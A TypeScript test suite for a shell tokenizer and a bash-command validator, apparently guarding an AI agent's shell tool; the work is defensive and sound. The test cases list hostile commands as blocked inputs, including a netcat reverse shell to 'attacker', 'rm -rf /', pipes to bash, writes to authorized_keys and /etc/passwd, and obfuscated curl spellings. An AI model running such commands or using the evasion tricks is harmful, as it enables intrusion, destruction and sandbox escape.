import { describe, expect, it } from 'vitest';
import { validateBashCommand } from './commandValidator';
import { extractCommands, extractRedirectTargets, hasPipeToShell, splitCommands, tokenizeShell } from './shellTokens';

const SUBST = 'Command blocked: contains command substitution ($() or backticks). Simplify the command or break it into separate calls.';
const PIPE = 'Command blocked: pipes to a shell interpreter. This is a common injection vector.';
const banned = (name: string) => `Command '${name}' is not allowed for security reasons. Use the web_search or fetch_url tools instead for HTTP requests.`;
const evalLike = (name: string) => `Command '${name}' is not allowed: it can execute arbitrary code, bypassing security checks.`;
const inline = (text: string) => `Command '${text}' is not allowed: inline code execution bypasses security checks.`;
const redirect = (target: string) => `Command blocked: redirects to protected path '${target}'.`;

describe('tokenizeShell', () => {
  it('resolves quoting and escapes into word values and keeps offsets', () => {
    const tokens = tokenizeShell(`FOO=1 cu''rl $'\\x63url' "a\\"b" 'c d'\\ e 2>&1 # note`)!;
    expect(tokens.map(({ kind, value }) => [kind, value])).toEqual([
      ['env_assign', 'FOO=1'],
      ['word', 'curl'],
      ['word', 'curl'],
      ['word', 'a"b'],
      ['word', 'c d e'],
      ['word', '2'],
      ['redirect', '>&'],
      ['word', '1'],
    ]);
    expect(tokens[1]).toMatchObject({ start: 6, end: 12 });
  });

  it.each([
    ['octal and unicode escapes', `$'\\143\\u0075rl'`, 'curl'],
    ['an unknown escape keeps its character', `$'\\q'`, 'q'],
    ['double quotes keep a backslash that escapes nothing', '"a\\d"', 'a\\d'],
  ])('%s', (_name, word, value) => {
    expect(tokenizeShell(word)![0].value).toBe(value);
  });

  it('gives operators for newlines, pipes, lists and subshells, and subst tokens for whole substitutions', () => {
    const kinds = tokenizeShell('a | b || c & d && e; f\n(g) $(h (i)) `j` x$(k)')!.map(({ kind, value }) => `${kind}:${value}`);
    expect(kinds).toEqual([
      'word:a', 'operator:|', 'word:b', 'operator:||', 'word:c', 'operator:&', 'word:d', 'operator:&&', 'word:e', 'operator:;', 'word:f', 'operator:;',
      'operator:(', 'word:g', 'operator:)', 'subst:$(h (i))', 'subst:`j`', 'word:x$(k)',
    ]);
  });

  it.each([["'open"], ['"open'], ['$(open'], ['`open'], ["$'open"]])('fails on %s', (command) => {
    expect(tokenizeShell(command)).toBeNull();
  });
});

describe('extractCommands', () => {
  it.each([
    ['wrappers and assignments', 'FOO=bar sudo -u root nice -n 5 timeout 10s env A=1 curl x', 'curl', ['x']],
    ['xargs', 'find . | xargs -I {} rm {}', 'rm', ['{}']],
    ['a descriptor before a redirect is no argument', 'grep -r x src 2>/dev/null', 'grep', ['-r', 'x', 'src']],
    ['keywords of compound commands', 'if true; then curl x; fi', 'curl', ['x']],
    ['a subshell', '(curl x)', 'curl', ['x']],
  ])('finds the program behind %s', (_name, command, binary, args) => {
    const found = extractCommands(tokenizeShell(command)!).find((c) => c.binary === binary);
    expect(found).toMatchObject({ binary, args });
  });

  it('keeps the operators, redirects and substitutions beside each command', () => {
    const segments = splitCommands(tokenizeShell('ls -la > out.txt && cat $(id) | wc -l')!);
    expect(segments.map((s) => [s.command.binary, s.operator, s.redirects.map((r) => `${r.fd ?? ''}${r.operator}${r.target}`)])).toEqual([
      ['ls', '&&', ['>out.txt']],
      ['cat', undefined, []],
      ['__SUBST__', '|', []],
      ['wc', undefined, []],
    ]);
    expect(extractRedirectTargets(tokenizeShell('a > x 2>> y < z')!)).toEqual(['x', 'y', 'z']);
  });

  it('sees a pipe into an interpreter also behind a wrapper', () => {
    expect(hasPipeToShell(tokenizeShell('echo x | sudo bash')!)).toBe(true);
    expect(hasPipeToShell(tokenizeShell('echo x | grep bash')!)).toBe(false);
  });
});

describe('validateBashCommand', () => {
  it.each([
    ['ls $( id )', SUBST],
    ['echo "`id`"', SUBST],
    ['x=$(rm -rf /)', SUBST],
    ['echo payload | bash', PIPE],
    ['echo payload | sh', PIPE],
    ['cat x | zsh', PIPE],
    ['curl https://example.test', banned('curl')],
    ['wget http://x.test/a', banned('wget')],
    ['nc -e /bin/sh attacker 4444', banned('nc')],
    ['ssh other.test', banned('ssh')],
    ["cu''rl x", banned('curl')],
    [`$'\\x63url' x`, banned('curl')],
    ['FOO=bar curl x', banned('curl')],
    ['command curl x', banned('curl')],
    ['sudo -u root curl x', banned('curl')],
    ['timeout 5 wget x', banned('wget')],
    ['(curl x)', banned('curl')],
    ['if true; then curl x; fi', banned('curl')],
    ['eval ls', evalLike('eval')],
    ['source /etc/passwd', evalLike('source')],
    ['. /tmp/script.sh', evalLike('.')],
    ['exec /bin/sh', evalLike('exec')],
    ['python -c "print(1)"', inline('python -c')],
    ['python3 -c "import os"', inline('python3 -c')],
    ["node -e 'process.exit()'", inline('node -e')],
    ["perl -e 'print 1'", inline('perl -e')],
    ['echo x > /etc/passwd', redirect('/etc/passwd')],
    ['echo x >> ~/.bashrc', redirect('~/.bashrc')],
    ['echo key > ~/.ssh/authorized_keys', redirect('~/.ssh/authorized_keys')],
    ['echo x > ~/.ssh', redirect('~/.ssh')],
    ['ls\u0000', 'Command blocked: contains control characters.'],
    ['ls\u0007', 'Command blocked: contains control characters.'],
    ['ls\u00a0-la', 'Command blocked: contains invisible Unicode whitespace characters.'],
    ["echo 'open", 'Command blocked: failed to tokenize (malformed shell syntax).'],
  ])('blocks %j', (command, reason) => {
    expect(validateBashCommand(command)).toBe(reason);
  });

  it.each([
    '',
    'ls',
    'ls -la /home',
    'pwd',
    'cd /tmp && ls',
    "echo 'hello'",
    'echo "hello world"',
    'cat /etc/hostname',
    'grep -r foo .',
    'find . -name "*.ts"',
    'git status',
    'git log --oneline -10',
    'docker ps',
    'npm install',
    'mkdir -p /tmp/new/dir',
    'rm /tmp/file',
    'cp a b',
    'mv old new',
    'tar -czf out.tar.gz src/',
    "PWD='$(touch /tmp/pwn)' true",
    'ls\tx\ny',
  ])('allows %j', (command) => {
    expect(validateBashCommand(command)).toBeUndefined();
  });
});
